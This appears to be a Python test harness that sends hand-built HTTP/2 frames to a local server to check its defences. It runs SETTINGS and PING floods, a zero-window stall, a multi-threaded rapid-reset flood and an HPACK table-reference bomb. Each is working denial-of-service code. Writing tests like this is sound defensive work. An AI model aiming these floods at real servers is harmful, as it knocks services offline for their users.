#!/usr/bin/env python3
"""Hostile HTTP/2 clients for bench/h2_attacks.sh, written as raw frames (h2c, prior knowledge).

h2_attack.py MODE PORT PATH TOKEN SECONDS

MODE: settings | ping (floods of one connection that reads nothing), zerowindow (initial window 0,
then 250 GETs of PATH), rapidreset (8 connections, each sending HEADERS then RST_STREAM and
reconnecting when closed), hpack (one 4,000-byte table entry, then blocks of one-byte references
to it). Prints one line: what ended the attack and when.
"""
import socket
import struct
import sys
import threading
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"


def frame(ftype, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([ftype, flags]) + struct.pack(">I", stream) + payload


def literal(name, value):
    assert len(name) < 127 and len(value) < 127
    return b"\x00" + bytes([len(name)]) + name + bytes([len(value)]) + value


def request_block(path, token):
    block = b"\x82\x86" + literal(b":path", path.encode()) + literal(b":authority", b"bench")
    if token:
        block += literal(b"auth", token.encode())
    return block


def hpack_int(prefix_bits, first, value):
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([first | value])
    out = bytearray([first | limit])
    value -= limit
    while value >= 128:
        out.append((value & 0x7F) | 0x80)
        value >>= 7
    out.append(value)
    return bytes(out)


def connect(port, rcvbuf=0):
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    if rcvbuf:
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, rcvbuf)
    s.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
    s.connect(("127.0.0.1", port))
    s.settimeout(2)
    return s


def goaway_in(data):
    """The error code of the first GOAWAY in a run of frames, or None."""
    at = 0
    while len(data) - at >= 9:
        length = int.from_bytes(data[at:at + 3], "big")
        if len(data) - at < 9 + length:
            break
        if data[at + 3] == 7 and length >= 8:
            return int.from_bytes(data[at + 13:at + 17], "big")
        at += 9 + length
    return None


def read_until_goaway(s, limit):
    data = b""
    end = time.monotonic() + limit
    while time.monotonic() < end:
        try:
            chunk = s.recv(1 << 16)
        except socket.timeout:
            continue
        except OSError:
            break
        if not chunk:
            break
        data += chunk
        code = goaway_in(data)
        if code is not None:
            return code
    return None


def flood(port, one, seconds):
    s = connect(port, rcvbuf=4096)
    s.sendall(PREFACE + frame(4, 0, 0))
    batch = one * 100
    start = time.monotonic()
    sent = 0
    while time.monotonic() - start < seconds:
        try:
            s.sendall(batch)
            sent += 100
        except OSError:
            return f"closed by the server after {time.monotonic() - start:.2f} s, {sent} frames"
    return f"still open after {seconds} s, {sent} frames"


def zero_window(port, path, token, seconds):
    s = connect(port)
    s.sendall(PREFACE + frame(4, 0, 0, struct.pack(">HI", 4, 0)))
    start = time.monotonic()
    s.sendall(b"".join(frame(1, 5, 2 * i + 1, request_block(path, token)) for i in range(250)))
    code = read_until_goaway(s, seconds)
    took = time.monotonic() - start
    return f"GOAWAY {code} after {took:.2f} s" if code is not None else f"no GOAWAY in {took:.2f} s"


def rapid_reset(port, path, token, seconds):
    stats = {"pairs": 0, "conns": 0, "goaways": {}}
    lock = threading.Lock()
    end = time.monotonic() + seconds

    def one():
        while time.monotonic() < end:
            try:
                s = connect(port)
                s.sendall(PREFACE + frame(4, 0, 0))
            except OSError:
                continue
            with lock:
                stats["conns"] += 1
            stream = 1
            try:
                while time.monotonic() < end and stream < (1 << 30):
                    batch = b"".join(frame(1, 5, sid, request_block(path, token)) + frame(3, 0, sid, struct.pack(">I", 8))
                                     for sid in range(stream, stream + 200, 2))
                    s.sendall(batch)
                    stream += 200
                    with lock:
                        stats["pairs"] += 100
            except OSError:
                pass
            code = read_until_goaway(s, 1)
            with lock:
                stats["goaways"][code] = stats["goaways"].get(code, 0) + 1
            s.close()

    threads = [threading.Thread(target=one) for _ in range(8)]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    return f"{stats['conns']} connections, {stats['pairs']} pairs sent, GOAWAY codes {stats['goaways']}"


def hpack_bomb(port, path, token, seconds):
    s = connect(port)
    s.sendall(PREFACE + frame(4, 0, 0))
    entry = b"\x40" + bytes([6]) + b"x-bomb" + hpack_int(7, 0, 4000) + b"v" * 4000
    s.sendall(frame(1, 5, 1, request_block(path, token) + entry))
    start = time.monotonic()
    stream = 3
    blocks = 0
    while time.monotonic() - start < seconds:
        try:
            s.sendall(frame(1, 5, stream, request_block(path, token) + b"\xbe" * 16000))
        except OSError:
            break
        stream += 2
        blocks += 1
    code = read_until_goaway(s, 2)
    return f"{blocks} blocks sent in {time.monotonic() - start:.2f} s, GOAWAY {code}"


def main():
    mode, port, path, token, seconds = sys.argv[1], int(sys.argv[2]), sys.argv[3], sys.argv[4], float(sys.argv[5])
    if mode == "settings":
        print(flood(port, frame(4, 0, 0), seconds))
    elif mode == "ping":
        print(flood(port, frame(6, 0, 0, b"12345678"), seconds))
    elif mode == "zerowindow":
        print(zero_window(port, path, token, seconds))
    elif mode == "rapidreset":
        print(rapid_reset(port, path, token, seconds))
    elif mode == "hpack":
        print(hpack_bomb(port, path, token, seconds))
    else:
        sys.exit(f"unknown mode {mode}")


if __name__ == "__main__":
    main()
